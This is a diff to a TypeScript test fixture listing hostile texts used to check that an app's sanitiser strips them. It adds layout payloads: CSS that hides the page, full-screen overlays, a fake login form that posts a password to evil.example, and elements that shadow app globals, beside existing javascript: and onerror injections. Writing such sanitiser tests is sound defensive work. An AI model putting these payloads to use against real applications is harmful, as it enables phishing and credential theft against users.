@@ -1,6 +1,7 @@
 // Hostile texts for every place the app shows what the service sends. Each payload, if it ever
 // runs, calls `__xss(<its id>)`; the end-to-end pages install that function in every frame and
-// the unit tests look for any trace of it surviving the sanitiser.
+// the unit tests look for any trace of it surviving the sanitiser. The layout payloads run
+// nothing: they try to hide, cover or restyle the app, or to pose as its own form.
 
 export type PayloadKind =
   /** Markup and mutation tricks aimed at anything that renders markup. */
@@ -10,7 +11,9 @@ export type PayloadKind =
   /** Addresses for texts that land in href, src or a route. */
   | 'address'
   /** Template syntax, in case a text ever reaches a template compiler. */
-  | 'template';
+  | 'template'
+  /** Markup that blanks, covers, restyles or impersonates the app without running anything. */
+  | 'layout';
 
 export interface Payload {
   id: number;
@@ -97,6 +100,23 @@ const sources: Array<[PayloadKind, (m: string, id: number) => string]> = [
   ['address', (m) => `javascript:${m}`],
   ['address', (m, id) => `data:text/html,<script>${run(id)}</script>`],
   ['address', (m) => `x" onerror="${m}`],
+  // hiding and covering the app
+  ['layout', () => '<style>body{display:none}</style>'],
+  ['layout', () => '<style>.navbar,.toolbar{visibility:hidden!important}</style>'],
+  ['layout', () => '<style>.view:has(.rich-text){display:none}</style>'],
+  ['layout', () => '<style>html:has(.rich-text) .page-current .navbar{display:none}</style>'],
+  ['layout', () => '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">网络异常，请重新登录</div>'],
+  ['layout', () => '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">覆盖</div>'],
+  ['layout', () => '<p style="color: red; position: fixed; inset: 0; z-index: 99999">覆盖</p>'],
+  ['layout', () => '<div class="page page-current">覆盖</div>'],
+  ['layout', () => '<dialog open>覆盖</dialog>'],
+  // text grown over the screen
+  ['layout', () => '<p style="font-size:1000px">大</p>'],
+  ['layout', () => `${'<h1><div>'.repeat(8)}大${'</div></h1>'.repeat(8)}`],
+  ['layout', () => `${'<big>'.repeat(40)}大${'</big>'.repeat(40)}`],
+  // a form posing as the app's own, and globals shadowed by an id or a name
+  ['layout', () => '<form action="https://evil.example/collect" method="post"><p>请重新输入登录密码</p><input type="password" name="mem_password"><button type="submit">确定</button></form>'],
+  ['layout', () => '<img id="api" name="api" src="https://zerelin.example/a.png" alt=""><a id="uiNavigate" href="https://zerelin.example/">链接</a>'],
 ];
 
 export const payloads: Payload[] = sources.map(([kind, make], index) => ({ id: index + 1, kind, text: make(run(index + 1), index + 1) }));
